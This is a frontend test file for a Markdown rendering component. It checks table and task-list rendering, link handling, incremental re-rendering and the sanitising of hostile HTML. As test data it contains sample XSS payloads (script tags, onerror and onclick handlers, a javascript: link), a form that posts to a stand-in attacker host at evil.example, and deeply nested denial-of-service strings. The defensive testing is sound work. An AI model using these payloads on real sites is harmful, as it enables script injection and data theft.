import { fireEvent, render } from "@testing-library/react";
import DOMPurify from "dompurify";
import { describe, expect, it, vi } from "vitest";
import { FakeTransport } from "../../testing/fake_transport";
import { untilMarkdown } from "../../testing/markdown";
import { setTransport } from "../../ipc/transport";
import { MarkdownView, PLAIN_NOTE } from "./MarkdownView";

async function view(content: string, className?: string) {
  const { container, rerender } = render(<MarkdownView content={content} className={className} />);
  const block = container.firstElementChild as HTMLElement;
  await untilMarkdown(() => block.querySelector("[data-md-section]") !== null || content === "");
  return { block, rerender };
}

// The text the view shows, without the markers of the sections.
const shownText = (block: HTMLElement) =>
  [...block.querySelectorAll("[data-md-section]")].map((s) => s.textContent).join("");

describe("MarkdownView", () => {
  it("renders GFM with single line breaks into one .md block", async () => {
    const { block } = await view(
      "line one\nline two\n\n| a | b |\n|---|---|\n| 1 | 2 |\n\n~~gone~~ and https://example.org\n\n- [x] done\n- [ ] todo",
      "extra",
    );
    expect(block.className).toBe("md extra");
    expect(block.querySelector("p")!.innerHTML).toBe("line one<br>line two");
    expect(block.querySelectorAll("table td")).toHaveLength(2);
    expect(block.querySelector("del")!.textContent).toBe("gone");
    expect(block.querySelector('a[href="https://example.org"]')).not.toBeNull();
    expect([...block.querySelectorAll("li")].map((li) => li.textContent)).toEqual(["☑ done", "☐ todo"]);
    expect(block.querySelector("[data-md-note]")).toBeNull();
  });

  it("lets nothing through that restyles, submits, reloads or embeds; text and links stay", async () => {
    const transport = new FakeTransport().on("plugin:opener|open_url", null);
    setTransport(transport);
    const hostile = [
      "<style>body { display: none }</style>",
      '<p style="position: fixed; inset: 0; background: red" class="fixed inset-0 z-[9999]">covered</p>',
      '<form action="https://evil.example/steal"><input name="q" autofocus value="x"><textarea>t</textarea>',
      '<select><option>o</option></select><button formaction="https://evil.example/">Go</button></form>',
      '<iframe srcdoc="<p>inner</p>"></iframe><object data="https://evil.example/x"></object><embed src="https://evil.example/y">',
      "<svg><style>* { color: red }</style></svg>",
      "",
      '<span class="md">styled</span> and [the docs](https://docs.example/a)',
      "",
      "```js",
      "let x = 1;",
      "```",
      "",
      "- [x] task",
    ].join("\n");
    const { block } = await view(hostile);
    expect(block.querySelectorAll("style, form, input, textarea, select, button, iframe, object, embed")).toHaveLength(0);
    const inSections = [...block.querySelectorAll("[data-md-section] *")];
    expect(inSections.filter((el) => el.hasAttribute("style") || el.hasAttribute("class"))).toHaveLength(0);
    expect(block.textContent).toContain("covered");
    expect(block.textContent).toContain("styled");
    expect(block.querySelector("pre code")!.textContent).toBe("let x = 1;\n");
    expect(block.querySelector("pre")!.tabIndex).toBe(0); // scrolls by keyboard too
    fireEvent.click(block.querySelector("a")!);
    expect(transport.callsOf("plugin:opener|open_url")).toEqual([{ url: "https://docs.example/a" }]);
  });

  it.each([
    ["a script element", "hi <script>window.pwned = 1</script>", "script"],
    ["an event handler", '<img src="x.png" onerror="window.pwned = 1">', "[onerror]"],
    ["a handler on a link", '<a href="https://a.b" onclick="window.pwned = 1">x</a>', "[onclick]"],
    ["a javascript: link", "[click](javascript:alert(1))", 'a[href^="javascript"]'],
    ["an iframe", '<iframe src="https://evil.example"></iframe>', "iframe"],
  ])("drops %s", async (_name, content, selector) => {
    const { block } = await view(content);
    expect(block.querySelector(selector)).toBeNull();
    expect((window as { pwned?: number }).pwned).toBeUndefined();
  });

  it("sends a link click to the opener and stays on the page", async () => {
    const transport = new FakeTransport().on("plugin:opener|open_url", null);
    setTransport(transport);
    const { block } = await view("see [**the docs**](https://docs.example/a?b=1) or [mail](mailto:x@y.z)");
    const strong = block.querySelector("strong")!;
    const event = new MouseEvent("click", { bubbles: true, cancelable: true });
    strong.dispatchEvent(event);
    expect(event.defaultPrevented).toBe(true);
    fireEvent.click(block.querySelector('a[href^="mailto"]')!);
    fireEvent.click(block.querySelector("p")!); // not a link: nothing
    expect(transport.callsOf("plugin:opener|open_url")).toEqual([
      { url: "https://docs.example/a?b=1" },
      { url: "mailto:x@y.z" },
    ]);
  });

  it("ignores a link the opener refuses, without navigating", async () => {
    const transport = new FakeTransport().on("plugin:opener|open_url", () => {
      throw "url not allowed";
    });
    setTransport(transport);
    const { block } = await view("[files](ftp://files.example/a.txt)");
    const event = new MouseEvent("click", { bubbles: true, cancelable: true });
    block.querySelector("a")!.dispatchEvent(event);
    expect(event.defaultPrevented).toBe(true);
    expect(transport.callsOf("plugin:opener|open_url")).toEqual([{ url: "ftp://files.example/a.txt" }]);
    await new Promise((r) => setTimeout(r, 0)); // the rejection is swallowed, not reported
  });

  it("builds again only the blocks whose text changed, and sanitizes only what holds more than plain Markdown", async () => {
    const sanitize = vi.spyOn(DOMPurify, "sanitize");
    const { block, rerender } = await view("a");
    const a = block.querySelector("p");
    rerender(<MarkdownView content="a" className="x" />);
    await untilMarkdown(() => true, 5);
    expect(block.querySelector("p")).toBe(a);

    // A streamed answer: each new piece re-renders its last section alone, and in it the blocks that
    // changed (here its last paragraph).
    const first = Array.from({ length: 40 }, (_, i) => `Paragraph ${i} ${"word ".repeat(20)}`).join("\n\n");
    rerender(<MarkdownView content={first} />);
    await untilMarkdown(() => block.textContent!.includes("Paragraph 39"));
    const sections = block.querySelectorAll("[data-md-section]").length;
    expect(sections).toBeGreaterThan(1);
    const kept = block.querySelector("[data-md-section]");
    const last = () => [...block.querySelectorAll("[data-md-section]")].at(-1)!;
    expect(last().childElementCount).toBeGreaterThan(1);
    const paragraphs = [...last().children];
    rerender(<MarkdownView content={first + " and **more**"} />);
    await untilMarkdown(() => block.querySelector("strong") !== null);
    expect(block.querySelector("[data-md-section]")).toBe(kept);
    expect(block.querySelectorAll("[data-md-section]")).toHaveLength(sections);
    expect([...last().children].slice(0, -1)).toEqual(paragraphs.slice(0, -1));
    expect(last().lastElementChild).not.toBe(paragraphs.at(-1));
    expect(sanitize).not.toHaveBeenCalled();
    // A block the tree does not take (an image) is sanitized, and it alone.
    rerender(<MarkdownView content={first + " and **more**\n\n![a cat](cat.png) and `code`"} />);
    await untilMarkdown(() => block.querySelector("code") !== null);
    expect(sanitize).toHaveBeenCalledTimes(1);
    expect(sanitize.mock.calls[0][0]).toBe('<p><img src="cat.png" alt="a cat"> and <code>code</code></p>\n');
    expect(block.querySelector("img")?.getAttribute("src")).toBe("cat.png");
    // What shows is what a fresh view of the same text shows.
    const fresh = await view(first + " and **more**\n\n![a cat](cat.png) and `code`");
    await untilMarkdown(() => fresh.block.querySelector("code") !== null);
    expect(block.innerHTML).toBe(fresh.block.innerHTML);
    rerender(<MarkdownView content="short again" />);
    await untilMarkdown(() => block.querySelectorAll("[data-md-section]").length === 1);
    expect(block.querySelector("[data-md-section] p")?.textContent).toBe("short again");
  });

  it.each([
    ["2 000 nested quotes", ">".repeat(2000) + " hi", "hi"],
    ["20 000 nested quotes", ">".repeat(20000) + " hi", "hi"],
    ["a list nested 1 000 deep", Array.from({ length: 1000 }, (_, i) => "  ".repeat(i) + "- item " + i).join("\n"), "item 999"],
    ["2 000 nested list markers on one line", "- ".repeat(2000) + "hi", "hi"],
  ])("shows %s as plain text, and says so", async (_name, content, end) => {
    const { block } = await view(content + "\n\nThe end.");
    await untilMarkdown(() => shownText(block).includes("The end."));
    expect(block.querySelector("[data-md-note]")?.textContent).toBe(PLAIN_NOTE);
    const plain = [...block.querySelectorAll("[data-md-plain]")].map((s) => s.textContent).join("");
    expect(plain.replace(/\n/g, "")).toBe(content.replace(/\n/g, ""));
    expect(plain).toContain(end);
    expect(block.querySelector("[data-md-section] p")?.textContent).toBe("The end.");
  });

  it("shows a section the sanitizer fails on as plain text", async () => {
    vi.spyOn(DOMPurify, "sanitize").mockImplementation(() => {
      throw new RangeError("Maximum call stack size exceeded");
    });
    const { block } = await view("**bold** <b>text</b>");
    expect(block.querySelector("[data-md-plain]")?.textContent).toBe("**bold** <b>text</b>");
    expect(block.querySelector("[data-md-note]")?.textContent).toBe(PLAIN_NOTE);
  });
});
